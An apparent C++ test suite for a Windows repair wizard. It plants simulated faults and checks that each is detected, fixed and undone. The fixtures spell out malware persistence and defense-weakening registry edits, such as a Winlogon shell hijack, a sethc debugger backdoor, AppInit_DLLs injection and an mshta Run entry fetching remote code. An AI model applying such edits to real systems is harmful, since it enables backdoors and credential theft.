// The wizard databases the build ships (BASE/ of the build), on clean simulated Windows 7 (32-bit)
// and Windows 10 (64-bit) machines: no category of the wizard window, and none of the system
// check's "ESC" and "NET" or the clean-up's "exc", finds anything; with one fault planted per
// check, the window (or the wizard engine) finds exactly that check, fixes it and undoes the fix.

#include <gtest/gtest.h>

#include <filesystem>
#include <memory>
#include <set>

#include "core/zBackupEngine.h"
#include "core/zEngineContext.h"
#include "core/zLogSystem.h"
#include "core/zMsgDlg.h"
#include "core/zSharedFunctions.h"
#include "core/zShellSettings.h"
#include "core/zTranslateDB.h"
#include "engine/zScriptDB.h"
#include "investigation/zXMLLogger.h"
#include "rtl/Classes.h"
#include "rtl/SysUtils.h"
#include "scripting/zQvtUserScript.h"
#include "scripting/zWizard.h"
#include "shell/uRepairWizard.h"
#include "support/CleanWindows.h"
#include "support/TestSupport.h"

namespace fs = std::filesystem;

namespace {

using testsupport::TCleanWindows;

std::string U8(const String& s) { return UTF8Encode(s); }

// One planted fault and the check that must find it: a wizard-window category (0 to 5) or an
// engine database (category -1), the script's id and name key.
struct TFault {
  const char* Db;
  Integer Category;
  Cardinal Id;
  const char* Name;
  std::string Reg;                                         // registry text added to the machine
  std::vector<std::pair<std::string, std::string>> Files;  // files below C:
};

const std::string kCU = "HKEY_CURRENT_USER\\Software\\Microsoft\\";
const std::string kLM = "HKEY_LOCAL_MACHINE\\SOFTWARE\\Microsoft\\";
const std::string kSvc = "HKEY_LOCAL_MACHINE\\SYSTEM\\CurrentControlSet\\Services\\";

std::string Reg(const std::string& AKey, const std::string& AValues) {
  return "REGEDIT4\r\n\r\n[" + AKey + "]\r\n" + AValues + "\r\n";
}

std::string Winlogon(const std::string& AValues) {
  return Reg(kLM + "Windows NT\\CurrentVersion\\Winlogon", AValues);
}

const std::string kExeLauncher =
    Reg("HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\exefile\\shell\\open\\command",
        "@=\"\\\"C:\\\\ProgramData\\\\lnch\\\\launch.exe\\\" \\\"%1\\\" %*\"\r\n");
const std::string kLocalProxy = Reg(kCU + "Windows\\CurrentVersion\\Internet Settings",
                                    "\"ProxyEnable\"=dword:00000001\r\n\"ProxyServer\"=\"http=127."
                                    "0.0.1:8080;https=127.0.0.1:8080\"\r\n");
const std::string kShellTrojan =
    Winlogon("\"Shell\"=\"explorer.exe C:\\\\ProgramData\\\\svc\\\\svchost.exe\"\r\n");

std::vector<TFault> Faults() {
  return {
      {"tsw",
       0,
       1,
       "$QVT3326",
       Reg(kCU + "Windows\\CurrentVersion\\Explorer\\Advanced",
           "\"HideFileExt\"=dword:00000001\r\n"),
       {}},
      {"tsw",
       0,
       2,
       "$QVT3327",
       Reg(kLM + "Windows\\CurrentVersion\\Policies\\Explorer",
           "\"NoDriveTypeAutoRun\"=dword:00000000\r\n"),
       {}},
      {"bt",
       1,
       1,
       "$QVT3940",
       Reg(kCU + "Internet Explorer\\Main",
           "\"Start Page\"=\"file:///C:/Users/Tester/AppData/Local/Temp/home.htm\"\r\n"),
       {}},
      {"bt",
       1,
       2,
       "$QVT3941",
       Reg(kCU + "Internet Explorer\\URLSearchHooks",
           "\"{2D7C3A1B-5E55-4C0A-9E8D-3F9A1B2C4D5E}\"=\"\"\r\n"),
       {}},
      {"bt", 1, 3, "$QVT3942", kLocalProxy, {}},
      {"bt",
       1,
       4,
       "$QVT3943",
       Reg(kCU + "Windows\\CurrentVersion\\Internet Settings\\Zones\\3",
           "\"1201\"=dword:00000000\r\n"),
       {}},
      {"prt",
       2,
       1,
       "$QVT3944",
       Reg(kCU + "Windows\\CurrentVersion\\Policies\\System",
           "\"DisableTaskMgr\"=dword:00000001\r\n"),
       {}},
      {"prt",
       2,
       2,
       "$QVT3945",
       Reg(kLM + "Windows\\CurrentVersion\\Policies\\System",
           "\"DisableRegistryTools\"=dword:00000001\r\n"),
       {}},
      {"prt", 2, 3, "$QVT3946", kExeLauncher, {{"ProgramData/lnch/launch.exe", "MZ"}}},
      {"prt",
       2,
       4,
       "$QVT3947",
       Reg(kLM + "Windows\\CurrentVersion\\Explorer\\Advanced\\Folder\\Hidden\\SHOWALL",
           "\"CheckedValue\"=dword:00000000\r\n"),
       {}},
      {"prt", 2, 5, "$QVT3948", kShellTrojan, {{"ProgramData/svc/svchost.exe", "MZ"}}},
      {"scu", 3, 1, "$QVT3949", Reg(kSvc + "wscsvc", "\"Start\"=dword:00000004\r\n"), {}},
      {"scu",
       3,
       2,
       "$QVT3950",
       Reg(kSvc + "SharedAccess\\Parameters\\FirewallPolicy\\StandardProfile",
           "\"EnableFirewall\"=dword:00000000\r\n"),
       {}},
      {"scu",
       3,
       3,
       "$QVT3951",
       Reg(kLM + "Windows\\CurrentVersion\\Policies\\System", "\"EnableLUA\"=dword:00000000\r\n"),
       {}},
      {"scu",
       3,
       4,
       "$QVT3952",
       Reg("HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender",
           "\"DisableAntiSpyware\"=dword:00000001\r\n"),
       {}},
      {"scu", 3, 5, "$QVT3953", Reg(kSvc + "wuauserv", "\"Start\"=dword:00000004\r\n"), {}},
      {"pup",
       4,
       1,
       "$QVT3954",
       Reg(kCU + "Windows\\CurrentVersion\\Run",
           "\"Updater\"=\"C:\\\\Users\\\\Tester\\\\AppData\\\\Local\\\\Temp\\\\upd32.exe "
           "/silent\"\r\n"),
       {{"Users/Tester/AppData/Local/Temp/upd32.exe", "MZ"}}},
      {"pup",
       4,
       2,
       "$QVT3955",
       Reg(kLM + "Windows\\CurrentVersion\\Run",
           "\"WinHelp\"=\"mshta.exe http://cdn.example.net/p.hta\"\r\n"),
       {}},
      {"pup",
       4,
       3,
       "$QVT3956",
       Reg(kLM + "Windows NT\\CurrentVersion\\Windows",
           "\"AppInit_DLLs\"=\"C:\\\\ProgramData\\\\ad\\\\adhook.dll\"\r\n\"LoadAppInit_DLLs\"="
           "dword:00000001\r\n"),
       {{"ProgramData/ad/adhook.dll", "MZ"}}},
      {"prs",
       5,
       1,
       "$QVT3957",
       Reg("HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows\\DataCollection",
           "\"AllowTelemetry\"=dword:00000003\r\n"),
       {}},
      {"prs", 5, 2, "$QVT3958", Reg(kSvc + "RemoteRegistry", "\"Start\"=dword:00000002\r\n"), {}},
      {"prs",
       5,
       3,
       "$QVT3959",
       Reg("HKEY_LOCAL_MACHINE\\SYSTEM\\CurrentControlSet\\Control\\SecurityProviders\\WDigest",
           "\"UseLogonCredential\"=dword:00000001\r\n"),
       {}},
      {"prs",
       5,
       4,
       "$QVT3960",
       Reg("HKEY_LOCAL_MACHINE\\SYSTEM\\CurrentControlSet\\Control\\Lsa",
           "\"RestrictAnonymousSAM\"=dword:00000000\r\n"),
       {}},
      {"ESC",
       -1,
       1,
       "$QVT3961",
       Reg(kLM + "Windows NT\\CurrentVersion\\Image File Execution Options\\sethc.exe",
           "\"Debugger\"=\"C:\\\\Windows\\\\system32\\\\cmd.exe\"\r\n"),
       {}},
      {"ESC", -1, 2, "$QVT3948", kShellTrojan, {{"ProgramData/svc/svchost.exe", "MZ"}}},
      {"ESC", -1, 3, "$QVT3946", kExeLauncher, {{"ProgramData/lnch/launch.exe", "MZ"}}},
      {"NET",
       -1,
       1,
       "$QVT3962",
       Reg(kSvc + "Tcpip\\Parameters\\Interfaces\\{4D36E972-E325-11CE-BFC1-08002BE10318}",
           "\"NameServer\"=\"85.255.112.36,85.255.113.12\"\r\n"),
       {}},
      {"NET", -1, 2, "$QVT3942", kLocalProxy, {}},
      {"NET", -1, 3, "$QVT3963", Reg(kSvc + "Dhcp", "\"Start\"=dword:00000004\r\n"), {}},
      {"exc",
       -1,
       1,
       "$QVT3964",
       Winlogon("\"Shell\"=\"C:\\\\Users\\\\Tester\\\\AppData\\\\Roaming\\\\winupd.exe\"\r\n"),
       {}},
      {"exc", -1, 2, "$QVT3965", kExeLauncher, {}},
      {"exc",
       -1,
       3,
       "$QVT3966",
       Reg(kLM + "Windows NT\\CurrentVersion\\Image File Execution Options\\notepad.exe",
           "\"Debugger\"=\"C:\\\\ProgramData\\\\x\\\\gone.exe\"\r\n"),
       {}},
      {"exc",
       -1,
       4,
       "$QVT3967",
       Reg(kLM + "Windows NT\\CurrentVersion\\Windows",
           "\"AppInit_DLLs\"=\"C:\\\\ProgramData\\\\gone\\\\hook.dll\"\r\n"),
       {}},
  };
}

const char* const kCategoryDbs[] = {"tsw", "bt", "prt", "scu", "pup", "prs"};

class ShippedWizard : public ::testing::TestWithParam<TCleanWindows> {
 protected:
  void SetUp() override {
    build = testsupport::BuildDir();
    if (!fs::exists(fs::path(build) / "BASE" / "bt.qvt"))
      GTEST_SKIP() << "the shipped databases are built by the full build";
    saved = ShellSettings();
  }
  void TearDown() override {
    wizard.reset();
    SetMessageBoxService(nullptr);
    EngineContext().MainUserScript.reset();
    EngineContext().XMLLogger.reset();
    machine.reset();
    sim.reset();
    ShellSettings() = saved;
  }

  // A fresh clean machine (in its own folder) with the fault planted, made current, with the
  // shipped databases beside the program.
  void Start(const TFault* AFault) {
    wizard.reset();
    machine.reset();
    folder = std::make_unique<testsupport::TempDir>();
    sim = std::make_unique<testsupport::SimMachine>(std::string(folder->path()) + "/m");
    testsupport::DescribeCleanWindows(*sim, GetParam());
    for (const auto& e : fs::directory_iterator(fs::path(build) / "BASE"))
      if (e.path().extension() == ".qvt")
        sim->File('C', "QVT/BASE/" + e.path().filename().string(),
                  testsupport::ReadHostFile(e.path().string()));
    if (AFault) {
      sim->RegFile("fault.reg", AFault->Reg);
      for (const auto& [path, content] : AFault->Files) sim->File('C', path, content);
    }
    machine = std::make_unique<testsupport::ScopedMachine>(sim->Load());
    InitSystemFolders();
    InitThreadLogging();
    ShellSettings().ProgramFolder = u"C:\\QVT\\";
    ShellSettings().DatabaseFolder = u"C:\\QVT\\BASE\\";
    ShellSettings().QuarantineBaseFolder = u"C:\\QVT\\";
    CreateMainUserScript();
    EngineContext().XMLLogger = MakeOwnedNew<TXMLLogger>();
    SetMessageBoxService([this](const String& m, Integer, Cardinal, Integer, Integer, Integer) {
      shown.push_back(U8(m));
      return Word(mrYes);
    });
    wizard = std::make_unique<TRepairWizard>();
  }

  // The captions the window lists for a category at the lowest severity ("all problems").
  std::vector<std::string> Search(Integer ACategory) {
    wizard->PageControl1Change(0);
    wizard->cbCategory.ItemIndex = ACategory;
    wizard->cbLevel.ItemIndex = 2;
    wizard->mbStartClick();
    std::vector<std::string> r;
    for (const auto& i : wizard->clProblems.Items) r.push_back(U8(i.Caption));
    return r;
  }
  // The script ids an engine database finds (check level 1, no fix).
  std::vector<std::string> EngineSearch(const std::string& ADb) {
    ExecuteWizard(UTF8ToString(ADb), 1, -1, TGUILink(), TSetupLink(), false, -1);
    std::vector<std::string> r;
    const TXMLLogger& x = *EngineContext().XMLLogger;
    for (int i = 0; i < x.TagCount(); ++i)
      if (x.TagName(i) == WizardTagName(UTF8ToString(ADb)))
        for (const String& l : x.TagLines(i)) r.push_back(U8(l));
    return r;
  }
  static std::string Item(Cardinal AId) { return "<ITEM ID=\"" + std::to_string(AId) + "\""; }

  std::string build;
  TShellSettings saved;
  std::unique_ptr<testsupport::TempDir> folder;
  std::unique_ptr<testsupport::SimMachine> sim;
  std::unique_ptr<testsupport::ScopedMachine> machine;
  std::unique_ptr<TRepairWizard> wizard;
  std::vector<std::string> shown;
};

TEST_P(ShippedWizard, CleanMachineHasNoProblemInAnyCategory) {
  Start(nullptr);
  for (Integer c = 0; c < 6; ++c) {
    EXPECT_TRUE(Search(c).empty())
        << kCategoryDbs[c] << ": " << ::testing::PrintToString(Search(c));
    ASSERT_FALSE(shown.empty());
    EXPECT_EQ(shown.back(), "$QVT1247") << kCategoryDbs[c];
  }
  for (const char* db : {"ESC", "NET", "exc"}) {
    EXPECT_EQ(ExecuteWizard(UTF8ToString(db), 1, -1, TGUILink(), TSetupLink(), false, -1), 0)
        << db << ": " << ::testing::PrintToString(EngineSearch(db));
  }
}

// Every script of every shipped database has its planted fault below.
TEST_P(ShippedWizard, EveryShippedCheckHasAPlantedFault) {
  Start(nullptr);
  std::set<std::pair<std::string, Cardinal>> planted;
  for (const TFault& f : Faults()) planted.insert({f.Db, f.Id});
  for (const char* db : {"tsw", "bt", "prt", "scu", "pup", "prs", "ESC", "NET", "exc"}) {
    TCustomScripts scripts;
    ASSERT_TRUE(scripts.LoadBinDatabase(u"C:\\QVT\\BASE\\" + UTF8ToString(db) + u".qvt")) << db;
    EXPECT_FALSE(scripts.Scripts.empty()) << db;
    for (const auto& s : scripts.Scripts)
      EXPECT_TRUE(planted.count({db, s.ID})) << db << " " << s.ID;
  }
}

TEST_P(ShippedWizard, EachPlantedFaultIsFoundFixedAndUndone) {
  for (const TFault& f : Faults()) {
    SCOPED_TRACE(std::string(f.Db) + " " + std::to_string(f.Id));
    Start(&f);
    const std::string caption = U8(TranslateStr(UTF8ToString(f.Name)));
    if (f.Category >= 0) {
      // The window lists exactly this problem.
      ASSERT_EQ(Search(f.Category), std::vector<std::string>{caption});
      wizard->pmSelectAllClick();
      wizard->mbFixProblemsClick();
      EXPECT_EQ(shown.back(), "$QVT1246");
      EXPECT_TRUE(Search(f.Category).empty());
      // The undo page lists the fix; undoing it brings the problem back.
      wizard->PageControl1Change(1);
      ASSERT_EQ(wizard->clUndo.Items.size(), 1u);
      EXPECT_EQ(U8(wizard->clUndo.Items[0].Caption), caption);
      EXPECT_EQ(wizard->clUndo.Items[0].Data, Integer(f.Id));
      wizard->clUndo.Items[0].Checked = true;
      wizard->clUndoClickCheck();
      wizard->mbUndoClick();
      EXPECT_EQ(shown.back(), "$QVT1605");
      EXPECT_FALSE(fs::exists(sim->HostPath('C', std::string("QVT/Backup/") + f.Db + ".zbk")));
      EXPECT_EQ(Search(f.Category), std::vector<std::string>{caption});
    } else {
      // The engine finds exactly this script, fixes it with an undo file, and the undo file
      // brings the problem back.
      const auto found = EngineSearch(f.Db);
      ASSERT_EQ(found.size(), 1u) << ::testing::PrintToString(found);
      EXPECT_EQ(found[0].rfind(Item(f.Id), 0), 0u) << found[0];
      EXPECT_EQ(ExecuteWizard(UTF8ToString(f.Db), 1, 1, TGUILink(), TSetupLink(), true, -1), 1);
      EXPECT_TRUE(EngineSearch(f.Db).empty());
      const std::string undo = sim->HostPath('C', std::string("QVT/Backup/") + f.Db + ".zbk");
      ASSERT_TRUE(fs::exists(undo));
      TZBackupEngine backup;
      TMemoryStream ms;
      ms.LoadFromFile(u"C:\\QVT\\Backup\\" + UTF8ToString(f.Db) + u".zbk");
      ASSERT_TRUE(backup.LoadBackupDB(ms));
      EXPECT_GT(backup.Count(), 0);
      backup.UndoChanges(String(), true);
      EXPECT_EQ(backup.Count(), 0);
      const auto again = EngineSearch(f.Db);
      ASSERT_EQ(again.size(), 1u);
      EXPECT_EQ(again[0].rfind(Item(f.Id), 0), 0u);
    }
  }
}

// On this computer (the Linux host, whose registry holds only what the program needs) no shipped
// database finds anything: the system check and the clean-up after deletions run them here too.
TEST(ShippedWizardOnTheHost, NoDatabaseFindsAnything) {
  const fs::path base = fs::path(testsupport::BuildDir()) / "BASE";
  if (!fs::exists(base / "bt.qvt"))
    GTEST_SKIP() << "the shipped databases are built by the full build";
  testsupport::ScopedMachine host(platform::MakeHostMachine());
  const TShellSettings saved = ShellSettings();
  ShellSettings().DatabaseFolder = testsupport::HostDrivePath(base.string() + "/");
  InitThreadLogging();
  CreateMainUserScript();
  EngineContext().XMLLogger = MakeOwnedNew<TXMLLogger>();
  for (const char* db : {"tsw", "bt", "prt", "scu", "pup", "prs", "ESC", "NET", "exc"})
    EXPECT_EQ(ExecuteWizard(UTF8ToString(db), 1, -1, TGUILink(), TSetupLink(), false, -1), 0) << db;
  EngineContext().XMLLogger.reset();
  EngineContext().MainUserScript.reset();
  ShellSettings() = saved;
}

INSTANTIATE_TEST_SUITE_P(CleanWindows, ShippedWizard,
                         ::testing::Values(TCleanWindows::Win7x86, TCleanWindows::Win10x64),
                         [](const ::testing::TestParamInfo<TCleanWindows>& i) {
                           return std::string(testsupport::CleanWindowsName(i.param));
                         });

}  // namespace
